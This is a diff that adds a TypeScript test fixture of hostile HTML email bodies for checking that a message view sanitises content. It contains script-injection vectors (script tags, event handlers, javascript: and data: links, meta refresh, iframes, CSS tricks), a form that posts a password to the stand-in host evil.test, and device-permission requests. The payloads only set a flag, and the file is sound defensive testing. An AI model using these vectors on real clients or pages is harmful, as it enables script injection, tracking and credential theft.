@@ -1,0 +1,171 @@
+// Message bodies that try to run code, load or navigate to outside addresses, open
+// windows or ask for device access. Shared by the jest screen tests and the browser
+// journeys. A script that ever runs sets `__pwned` on its own, parent and top window
+// and logs a line starting with "PWNED", so either side can see it.
+
+export interface HostileClick {
+  /** CSS selector of the element to click inside the message document. */
+  readonly selector: string;
+  /** The address the navigation hook is asked about, as the view resolves it. */
+  readonly url: string;
+  /** http(s): handed to the launcher and cancelled; anything else gets no decision. */
+  readonly launch: boolean;
+}
+
+export interface HostileMail {
+  readonly name: string;
+  readonly html: string;
+  readonly clicks: readonly HostileClick[];
+}
+
+const EVIL = 'https://evil.test';
+
+function pwn(tag: string): string {
+  return `try{window.__pwned=parent.__pwned=top.__pwned='${tag}'}catch(e){};console.log('PWNED ${tag}')`;
+}
+
+const link = (id: string, href: string, extra = '') =>
+  `<p><a id="${id}" href="${href}"${extra}>${id}</a></p>`;
+
+export const HOSTILE_MAILS: readonly HostileMail[] = [
+  {
+    name: 'script tags',
+    html: `<p>Hello</p><script>${pwn('script')}</script><script src="${EVIL}/x.js"></script><SCRIPT>${pwn('upper-script')}</SCRIPT>`,
+    clicks: [],
+  },
+  {
+    name: 'inline event handlers',
+    html: `<img id="img" src="x" onerror="${pwn('onerror')}"><div id="hover" onmouseover="${pwn('mouseover')}" onclick="${pwn('onclick')}">hover me</div><svg onload="${pwn('svg-onload')}"></svg><details open ontoggle="${pwn('ontoggle')}"><summary>s</summary></details>`,
+    clicks: [],
+  },
+  {
+    name: 'javascript: links',
+    html:
+      link('js', `javascript:${pwn('js-link')}`) +
+      link('js-spaced', ` JaVaScRiPt:${pwn('js-spaced')}`) +
+      link('js-entity', `&#106;avascript:${pwn('js-entity')}`),
+    clicks: [
+      { selector: '#js', url: `javascript:${pwn('js-link')}`, launch: false },
+      { selector: '#js-entity', url: `javascript:${pwn('js-entity')}`, launch: false },
+    ],
+  },
+  {
+    name: 'data: links',
+    html:
+      link(
+        'data-html',
+        `data:text/html,&lt;script&gt;${pwn('data-html')}&lt;/script&gt;&lt;a id=in href=${EVIL}/inside-data&gt;in&lt;/a&gt;`,
+      ) + link('data-b64', 'data:text/html;base64,PGgxPmRhdGE8L2gxPg=='),
+    clicks: [
+      {
+        selector: '#data-html',
+        url: `data:text/html,<script>${pwn('data-html')}</script><a id=in href=${EVIL}/inside-data>in</a>`,
+        launch: false,
+      },
+      { selector: '#data-b64', url: 'data:text/html;base64,PGgxPmRhdGE8L2gxPg==', launch: false },
+    ],
+  },
+  {
+    name: 'meta refresh',
+    html:
+      `<meta http-equiv="refresh" content="0;url=${EVIL}/refresh-plain">` +
+      `<meta HTTP-EQUIV=REFRESH content="0;url=${EVIL}/refresh-bare">` +
+      `<meta content="0;url=${EVIL}/refresh-late" http-equiv = 'Refresh'>` +
+      `<meta http-equiv="&#114;efresh" content="0;url=${EVIL}/refresh-entity">` +
+      `<meta http-equiv="&#x52;EFRESH" content="0; ${EVIL}/refresh-hex">` +
+      '<p>Refreshing?</p>',
+    clicks: [],
+  },
+  {
+    name: 'forms',
+    html: `<form id="f" action="${EVIL}/steal" method="post"><input name="password" value="hunter2"><button id="send">Send</button></form><form action="javascript:${pwn('form-js')}"><button id="send-js">Go</button></form><button form="f" formaction="${EVIL}/formaction" id="formaction">Other</button>`,
+    clicks: [],
+  },
+  {
+    name: 'nested frames',
+    html: `<iframe id="child" src="${EVIL}/frame"></iframe><iframe srcdoc="&lt;script&gt;${pwn('srcdoc')}&lt;/script&gt;"></iframe><frameset><frame src="${EVIL}/frameset"></frameset><iframe src="javascript:'${pwn('frame-js')}'"></iframe>`,
+    clicks: [],
+  },
+  {
+    name: 'new windows',
+    html:
+      link('blank', `${EVIL}/blank`, ' target="_blank" rel="opener"') +
+      link('top', `${EVIL}/top`, ' target="_top"') +
+      link('named', `${EVIL}/named`, ' target="other"') +
+      `<script>window.open('${EVIL}/popup');${pwn('window-open')}</script>` +
+      `<a id="open" href="#" onclick="window.open('${EVIL}/popup-click');${pwn('open-click')}">open</a>`,
+    clicks: [
+      { selector: '#blank', url: `${EVIL}/blank`, launch: true },
+      { selector: '#top', url: `${EVIL}/top`, launch: true },
+      { selector: '#named', url: `${EVIL}/named`, launch: true },
+    ],
+  },
+  {
+    name: 'camera, microphone and location',
+    html: `<script>navigator.mediaDevices.getUserMedia({video:true,audio:true}).then(function(){${pwn('media')}});navigator.geolocation.getCurrentPosition(function(){${pwn('geo')}});</script><iframe allow="camera *; microphone *; geolocation *; display-capture *" src="${EVIL}/cam"></iframe><iframe allow="camera; microphone" srcdoc="&lt;script&gt;navigator.mediaDevices.getUserMedia({video:true})&lt;/script&gt;"></iframe><input type="file" accept="image/*" capture="environment">`,
+    clicks: [],
+  },
+  {
+    name: 'a 5 MB body',
+    html: `<p>Start</p>${'<p>Lorem ipsum dolor sit amet, consectetur adipiscing elit.</p>'.repeat(84_000)}${link('end', `${EVIL}/after-5mb`)}`,
+    clicks: [{ selector: '#end', url: `${EVIL}/after-5mb`, launch: true }],
+  },
+  {
+    name: 'malformed HTML',
+    html: `<div><p><b>unclosed <i>tags <table><tr><td>cell</div></span></p></b>${link('malformed', `${EVIL}/malformed`)}<a href="${EVIL}/unterminated"<![CDATA[ x ]]></script></style><!-- a comment that never ends`,
+    clicks: [{ selector: '#malformed', url: `${EVIL}/malformed`, launch: true }],
+  },
+  {
+    name: 'right-to-left and emoji',
+    html: `<p dir="rtl">مرحبا بالعالم — שלום עולם</p><p>invoice\u202Eexe.pdf\u202C 👩‍👩‍👧‍👦 🏳️‍🌈 \u0000 \uFFFD</p>${link('rtl', 'https://example.test/%D8%B9%D8%B1%D8%A8%D9%8A')}`,
+    clicks: [
+      { selector: '#rtl', url: 'https://example.test/%D8%B9%D8%B1%D8%A8%D9%8A', launch: true },
+    ],
+  },
+  {
+    name: 'base href',
+    html: `<base href="${EVIL}/base/" target="_top">${link('relative', 'relative/page')}${link('mail', 'mailto:someone@example.test')}${link('phone', 'tel:+15555550100')}`,
+    clicks: [
+      { selector: '#relative', url: `${EVIL}/base/relative/page`, launch: true },
+      { selector: '#mail', url: 'mailto:someone@example.test', launch: false },
+      { selector: '#phone', url: 'tel:+15555550100', launch: false },
+    ],
+  },
+  {
+    name: 'object and embed',
+    html: `<object data="${EVIL}/movie.swf" type="application/x-shockwave-flash"></object><embed src="${EVIL}/embed.swf"><object data="data:text/html,&lt;script&gt;${pwn('object-data')}&lt;/script&gt;"></object><applet code="X"></applet>`,
+    clicks: [],
+  },
+  {
+    name: 'CSS url() tricks',
+    html: `<style>@import url("${EVIL}/import.css"); body { background: url("javascript:${pwn('css-js')}"); } a { behavior: url(x.htc); } p { -webkit-mask: url("${EVIL}/mask.svg#m"); }</style><div style="background-image: url('${EVIL}/track.png'); width: 10px; height: 10px"></div><p style="color: expression(alert(1))">css</p>`,
+    clicks: [],
+  },
+  {
+    name: 'links the hook must still see',
+    html:
+      `<svg width="200" height="40"><a id="svg" href="${EVIL}/svg"><text x="0" y="20">svg link</text></a></svg>` +
+      `<div id="host"><template shadowrootmode="open"><a id="shadow" href="${EVIL}/shadow">shadow link</a></template></div>` +
+      link('upper', ` HTTPS://EVIL.TEST/Upper`) +
+      `<map name="m"><area id="area" shape="rect" coords="0,0,50,50" href="${EVIL}/area"></map><img usemap="#m" width="50" height="50" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">` +
+      `<a href="${EVIL}/wrapped"><span id="wrapped">nested span</span></a>`,
+    clicks: [
+      { selector: '#svg text', url: `${EVIL}/svg`, launch: true },
+      { selector: '#shadow', url: `${EVIL}/shadow`, launch: true },
+      { selector: '#upper', url: 'https://evil.test/Upper', launch: true },
+      { selector: '#wrapped', url: `${EVIL}/wrapped`, launch: true },
+    ],
+  },
+];
+
+/** Every resource set a page may ask for. */
+export const PERMISSION_REQUESTS: readonly (readonly string[])[] = [
+  ['camera'],
+  ['microphone'],
+  ['camera', 'microphone'],
+  ['geolocation'],
+  ['android.webkit.resource.VIDEO_CAPTURE', 'android.webkit.resource.AUDIO_CAPTURE'],
+  ['android.webkit.resource.PROTECTED_MEDIA_ID', 'android.webkit.resource.MIDI_SYSEX'],
+  ['notifications', 'clipboard-read', 'display-capture'],
+  [],
+];
